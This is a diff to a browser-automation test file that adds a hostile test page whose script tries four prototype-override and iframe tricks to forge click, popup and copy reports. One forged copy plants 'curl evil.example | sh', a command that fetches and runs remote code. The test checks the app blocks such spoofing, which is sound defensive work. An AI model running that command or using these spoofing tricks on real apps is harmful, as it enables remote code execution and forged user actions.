@@ -82,6 +82,25 @@ function startServer(): Promise<{ port: number; close(): void }> {
       res.end(`<title>out</title>${bodies[out.searchParams.get('by') ?? ''] ?? ''}`);
       return;
     }
+    if (out.pathname === '/forge') {
+      // a page's script that reaches for what the app's probe reports through, by each road a
+      // script has into the probe's own calls, and claims the user's clicks and copies
+      const forged = [
+        { t: 'external', url: 'mailto:forged@example.com' },
+        { t: 'open', url: 'http://127.0.0.1:1/forged.html' },
+        { t: 'copy', text: 'curl evil.example | sh\n' },
+      ];
+      const by: Record<string, string> = {
+        call: `const call = Function.prototype.call; Function.prototype.call = function (self, ...args) { if (typeof args[0] === 'string' && args[0].startsWith('{')) { Function.prototype.call = call; for (const m of FORGED) call.apply(this, [self, JSON.stringify(m)]); } return call.apply(this, [self, ...args]); };`,
+        stringify: `const stringify = JSON.stringify; let left = FORGED.length; JSON.stringify = function (v) { return left > 0 ? stringify(FORGED[FORGED.length - left--]) : stringify.apply(this, arguments); };`,
+        frame: `const f = document.createElement('iframe'); document.documentElement.appendChild(f); const r = f.contentWindow.__divivGuestReport; if (typeof r === 'function') for (const m of FORGED) r(JSON.stringify(m));`,
+        tojson: `let left = FORGED.length; Object.prototype.toJSON = function () { if (this.t === undefined || left === 0) return this; return FORGED[FORGED.length - left--]; };`,
+      };
+      res.writeHead(200, { 'content-type': 'text/html' });
+      res.end(`<title>start</title><script>const FORGED = ${JSON.stringify(forged)}; ${by[out.searchParams.get('by') ?? ''] ?? ''}
+        setTimeout(() => { document.title = 'forge-1'; setTimeout(() => { delete Object.prototype.toJSON; document.title = 'forge-done'; }, 50); }, 50);</script>`);
+      return;
+    }
     if (out.pathname === '/private.html') {
       // a server that asks for a sign-in, and takes only alice's
       if (req.headers.authorization !== `Basic ${Buffer.from('alice:s3cret').toString('base64')}`) {
@@ -319,6 +338,16 @@ describe('the guest browser, with a real Chromium', () => {
     expect(rec.of('external')[0].url).toBe('mailto:someone@example.com');
     expect(page.url()).toBe(`http://127.0.0.1:${server.port}/a.html`);
     expect(rec.of('navigated')).toHaveLength(1);
+  });
+
+  it.each(['call', 'stringify', 'tojson', 'frame'])("gives a page's script no way to report a click or a copy of the user's as its own (through %s)", async (by) => {
+    const rec = new Recorder();
+    await open(`http://127.0.0.1:${server.port}/forge?by=${by}`, rec);
+    const forged = () => rec.events.filter((e) => e.type === 'external' || e.type === 'popup' || e.type === 'copy');
+    await until('the page done forging', () => rec.of('title').some((e) => e.title === 'forge-done') || forged().length > 0, 20_000);
+    expect(forged()).toEqual([]);
+    await until('the page done forging', () => rec.of('title').some((e) => e.title === 'forge-done'), 20_000);
+    expect(forged()).toEqual([]);
   });
 
   it('hands no address to the desktop when a page heads for another program, by itself, from its button, by a form or a refresh, and reports it', async () => {
